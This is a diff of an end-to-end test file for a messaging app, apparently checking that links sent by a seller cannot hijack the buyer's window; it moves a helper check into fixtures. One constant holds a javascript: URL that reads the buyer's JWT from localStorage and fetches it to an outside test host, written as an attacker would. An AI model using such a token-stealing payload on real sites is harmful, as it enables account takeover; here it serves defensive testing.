@@ -1,11 +1,11 @@
 import {
+  stillTheApp,
   expect,
   frame,
   openThroughNotification,
   resetAndWatchPageErrors,
   signIn,
   test,
-  type Page,
 } from './fixtures';
 
 import { baseUrl, control, outsideUrl } from './control';
@@ -21,26 +21,10 @@ const SELLER = { uid: '20001', username: 'Sunny Outlet 美国直邮' };
 const BUYER = { uid: '10001', username: '王小明' };
 
 /** A script that would hand the buyer's token to the outside site, as an attacker writes it. */
-const stealing = () =>
-  `javascript:fetch('${outsideUrl()}/steal/'+top.localStorage.getItem('buyerjwt'))`;
+const stealing = () => `javascript:fetch('${outsideUrl()}/steal/'+top.localStorage.getItem('buyerjwt'))`;
 
 const outsidePaths = async () =>
   (await control<{ requests: { path: string }[] }>('GET', 'outside')).requests.map((r) => r.path);
-
-/** The app still holds its own window at its own address. */
-async function stillTheApp(page: Page) {
-  expect(new URL(page.url()).origin).toBe(new URL(baseUrl()).origin);
-  // The address names the app's screen in front; the window is still on the app's own entry (a
-  // navigation of the window would have left it for a new one).
-  const { path, app, entry } = await page.evaluate(() => ({
-    path: window.location.pathname,
-    app: (document.getElementById('root')?.childElementCount ?? 0) > 0,
-    entry: (window.history.state as { korvaneBack?: boolean } | null)?.korvaneBack === true,
-  }));
-  expect(path.startsWith('/m/')).toBe(false);
-  expect(app).toBe(true);
-  expect(entry).toBe(true);
-}
 
 const sellerSends = (text: string, custom: Record<string, unknown>) =>
   control('POST', 'im/send', {
